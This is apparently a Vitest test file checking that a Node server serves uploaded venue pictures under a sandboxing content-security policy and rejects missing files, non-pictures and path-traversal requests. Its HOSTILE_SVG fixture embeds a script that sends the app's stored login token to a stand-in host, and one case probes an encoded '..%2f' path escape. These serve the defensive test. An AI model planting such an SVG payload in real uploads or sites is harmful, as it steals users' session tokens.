import { mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildServer } from './server.ts';

const PICTURE_POLICY = "default-src 'none'; style-src 'unsafe-inline'; sandbox";
// What a hostile venue could upload: opened on its own, it would read the app's stored token.
const HOSTILE_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/?"+localStorage.getItem("ngStorage-token"))</script></svg>';
const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');

describe('venue pictures', () => {
  let dir: string;
  let app: ReturnType<typeof buildServer>;

  beforeAll(async () => {
    dir = await mkdtemp(join(tmpdir(), 'demo-images-'));
    await writeFile(join(dir, 'hostile.svg'), HOSTILE_SVG);
    await writeFile(join(dir, 'header-photo.png'), PNG);
    await writeFile(join(dir, 'notes.txt'), 'not a picture');
    app = buildServer({ imagesDir: dir });
  });

  afterAll(() => rm(dir, { recursive: true, force: true }));

  it.each([
    ['an SVG', '/demo-images/hostile.svg', 'image/svg+xml', Buffer.from(HOSTILE_SVG)],
    ['a PNG', '/demo-images/header-photo.png', 'image/png', PNG],
  ])('serves %s under the picture policy', async (_case, url, type, content) => {
    const answer = await app.inject({ url });
    expect(answer.statusCode).toBe(200);
    expect(answer.headers['content-type']).toBe(type);
    expect(answer.headers['content-security-policy']).toBe(PICTURE_POLICY);
    expect(answer.headers['x-content-type-options']).toBe('nosniff');
    expect(answer.headers['cache-control']).toBe('public, max-age=3600');
    expect(answer.rawPayload.equals(content)).toBe(true);
  });

  it("serves the fixtures' own pictures the same way", async () => {
    const answer = await buildServer().inject({ url: '/demo-images/logo-frituur.svg' });
    expect(answer.statusCode).toBe(200);
    expect(answer.headers['content-type']).toBe('image/svg+xml');
    expect(answer.headers['content-security-policy']).toBe(PICTURE_POLICY);
  });

  it.each([
    ['a missing picture', '/demo-images/missing.png'],
    ['a file that is no picture', '/demo-images/notes.txt'],
    ['a name in capitals', '/demo-images/HOSTILE.SVG'],
    ['a way out of the folder', '/demo-images/..%2fhostile.svg'],
  ])('answers %s with 404', async (_case, url) => {
    const answer = await app.inject({ url });
    expect(answer.statusCode).toBe(404);
    expect(answer.json()).toEqual({ error: 'not found' });
  });
});
